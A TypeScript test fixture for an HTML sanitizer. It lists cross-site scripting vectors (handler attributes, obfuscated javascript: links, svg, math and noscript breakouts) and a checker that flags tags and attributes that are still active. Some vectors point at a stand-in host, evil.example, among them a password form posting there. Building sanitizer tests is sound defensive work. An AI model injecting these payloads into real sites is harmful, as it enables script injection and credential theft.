// Markup that tries to run, load or restyle something, for the sanitizer's tests (in jsdom and in
// Chromium). Whatever runs sets window.hit or opens a dialog.
export const HOSTILE_MARKUP: ReadonlyArray<readonly [name: string, html: string]> = [
  ['script block', '<p>a</p><script>window.hit=1</script>'],
  ['handler on a picture', '<img src="x" onerror="window.hit=1">'],
  ['handlers on several tags', '<p onclick="window.hit=1">p</p><div onmouseover="window.hit=1">d</div><a href="/a" onfocus="window.hit=1">a</a><table onload="window.hit=1"><tr><td>c</td></tr></table><body onload="window.hit=1">'],
  ['javascript: link', '<a href="javascript:window.hit=1">x</a>'],
  ['javascript: in mixed case', '<a href="JaVaScRiPt:window.hit=1">x</a>'],
  ['javascript: with entities', '<a href="&#106;&#97;vascript&colon;window.hit=1">x</a>'],
  ['javascript: with blanks, tabs and newlines', '<a href=" java\tscript:window.hit=1">x</a><a href="java&#x0A;script:window.hit=1">y</a>'],
  ['data: html link', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">x</a>'],
  ['data: picture', '<img src="data:image/svg+xml,<svg onload=window.hit=1>">'],
  ['vbscript link', '<a href="vbscript:msgbox(1)">x</a>'],
  ['iframe', '<iframe src="https://evil.example"></iframe>'],
  ['iframe srcdoc', '<iframe srcdoc="<script>parent.hit=1</script>"></iframe>'],
  ['frameset', '<frameset><frame src="https://evil.example"></frameset>'],
  ['object and embed', '<object data="x.swf"></object><embed src="x.swf">'],
  ['form with a password field', '<form action="https://evil.example"><input type="password" name="p"><button formaction="https://evil.example">go</button></form>'],
  ['style element', '<p>a</p><style>body{display:none}</style><div><style>*{color:red}</style></div>'],
  ['link to a stylesheet', '<p>a</p><link rel="stylesheet" href="https://evil.example/x.css">'],
  ['meta refresh', '<p>a</p><meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['base', '<p>a</p><base href="https://evil.example/"><a href="/x">x</a>'],
  ['svg with a script', '<svg><script>window.hit=1</script></svg>'],
  ['svg onload', '<svg onload="window.hit=1"><circle r="4"/></svg>'],
  ['svg link with xlink', '<svg><a xlink:href="javascript:window.hit=1"><text>x</text></a></svg>'],
  ['svg animate setting an address', '<svg><a><animate attributeName="href" values="javascript:window.hit=1"/><text>x</text></a></svg>'],
  ['math namespace confusion', '<math><mtext><table><mglyph><style><img src=x onerror=window.hit=1></style></mglyph></table></mtext></math>'],
  ['srcset with a script address', '<img src="/a.png" srcset="javascript:window.hit=1 2x">'],
  ['picture with source srcset', '<picture><source srcset="https://evil.example/t.png"><img src="/a.png"></picture>'],
  ['noscript trick', '<noscript><p title="</noscript><img src=x onerror=window.hit=1>"></noscript>'],
  ['template with a script', '<template><script>window.hit=1</script></template>'],
  ['comment breaking out', '<!--><img src=x onerror=window.hit=1>-->'],
];

/** What of the rendered markup could still run code, load a frame or restyle the app. */
export function activeParts(root: Element): string[] {
  // Entries come in document order, and one element can add several. An empty list means that no
  // check below matched.
  const found: string[] = [];
  // Names are compared whole and in lower case. A circle or animate inside an svg adds no entry by
  // its tag, but the svg around it does.
  const banned = ['script', 'style', 'iframe', 'frame', 'object', 'embed', 'form', 'input', 'button', 'meta', 'base', 'link', 'svg', 'math', 'textarea', 'select'];
  // querySelectorAll yields only descendants, so the root itself is not examined: pass the
  // container the markup was rendered into, not the rendered element.
  for (const el of Array.from(root.querySelectorAll('*'))) {
    // tagName is upper case for HTML elements in an HTML document but keeps its own case for SVG
    // ones; lower-casing lets one list serve both.
    const tag = el.tagName.toLowerCase();
    if (banned.includes(tag)) found.push(`<${tag}>`);
    for (const attr of Array.from(el.attributes)) {
      // Browsers skip leading blanks, and tabs or newlines inside an address, so characters up to
      // code 32 are dropped before the scheme is compared. " java<tab>script:window.hit=1" becomes
      // "javascript:window.hit=1". Entities need no step here, as the parser has already decoded
      // them in attr.value.
      const value = [...attr.value].filter((c) => c.charCodeAt(0) > 32).join('').toLowerCase();
      // Event handlers are found by their prefix, whatever their value, so no list of event names
      // has to be kept.
      if (attr.name.startsWith('on')) found.push(`${tag}[${attr.name}]`);
      // These names are reported whatever they hold, even a plain picture address in srcset. An
      // ordinary href or src is judged by its scheme alone, in the next check.
      if (['srcset', 'action', 'formaction', 'xlink:href', 'ping', 'srcdoc'].includes(attr.name)) found.push(`${tag}[${attr.name}]`);
      // Tested on every attribute, but only at the start of its value, so a text that mentions
      // "javascript:" further on passes. A srcset of "javascript:window.hit=1 2x" is reported
      // twice: as img[srcset] above and here as img[srcset=javascript:window.hi], cut to 20
      // characters.
      if (/^(javascript|data|vbscript):/.test(value)) found.push(`${tag}[${attr.name}=${value.slice(0, 20)}]`);
    }
  }
  return found;
}
